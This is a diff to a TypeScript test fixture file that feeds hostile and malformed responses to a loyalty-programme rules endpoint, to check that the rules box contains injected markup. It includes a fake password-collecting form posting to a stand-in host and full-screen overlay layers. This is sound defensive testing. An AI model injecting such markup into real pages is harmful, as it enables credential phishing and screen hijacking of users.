@@ -43,6 +43,30 @@ export const REGULAMENTO_HOSTIL =
   '<style>app-root { display: none !important; } body { background: red !important; }</style>' +
   '<form id="form-hostil" action="https://x.example/coleta"><input name="senha" type="password"><button>Confirmar</button></form>';
 
+/** A layer that would cover everything: the boxes around the rules text must keep it in. */
+const camada = (estilo: string) => `<div id="camada" style="${estilo}; z-index: 2147483647; background: rgb(255, 0, 0)">Camada</div>`;
+
+/**
+ * Answers of GET /textoFidelidade/regulamento of the wrong shape, or with markup
+ * that would take over the screen, and the text the rules box then shows.
+ */
+export const RESPOSTAS_REGULAMENTO: { caso: string; resposta: unknown; texto: string }[] = [
+  {
+    caso: 'a fixed layer over the whole screen',
+    resposta: { texto: '<p>Regra 1</p>' + camada('position: fixed; inset: 0') + '<p style="color: rgb(0, 128, 0)">Regra 2</p>' },
+    texto: 'Regra 1CamadaRegra 2',
+  },
+  {
+    caso: 'an absolute layer far beyond the text',
+    resposta: { texto: '<p>Regra 1</p>' + camada('position: absolute; top: -2000px; left: -2000px; width: 5000px; height: 5000px') },
+    texto: 'Regra 1Camada',
+  },
+  { caso: 'no `texto`', resposta: { nome: 'regulamento' }, texto: '' },
+  { caso: 'a number for `texto`', resposta: { texto: 42 }, texto: '42' },
+  { caso: 'a list for an answer', resposta: [{ texto: '<p>Regra</p>' }], texto: '' },
+  { caso: 'null for an answer', resposta: null, texto: '' },
+];
+
 /** Makes GET /textoFidelidade/regulamento answer with the given markup. */
 export async function regulamento(backend: BackendClient, texto: string): Promise<void> {
   await backend.patchState({ textos: { ...textos, regulamento: texto } });
